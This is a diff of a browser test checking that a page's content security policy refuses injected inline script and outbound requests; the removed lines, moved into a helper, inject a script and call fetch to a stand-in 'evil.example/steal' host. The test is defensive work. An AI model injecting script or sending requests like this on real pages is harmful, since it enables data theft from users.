@@ -63,19 +63,7 @@ describe('the module page with no security headers', () => {
       // the module itself needs nothing its policy refuses
       expect(policyViolations(context)).toEqual([]);
 
-      const refused = await page.evaluate(async () => {
-        const seen: string[] = [];
-        document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
-        const inline = document.createElement('script');
-        inline.textContent = 'window.injected = true';
-        document.head.append(inline);
-        const fetched = await fetch('https://evil.example/steal').then(
-          () => 'fetched',
-          () => 'refused',
-        );
-        await new Promise((r) => setTimeout(r, 100));
-        return { ran: (window as unknown as { injected?: boolean }).injected === true, fetched, seen };
-      });
+      const refused = await tryWhatThePolicyIsFor(page);
       expect(refused.ran).toBe(false);
       expect(refused.fetched).toBe('refused');
       expect(refused.seen).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
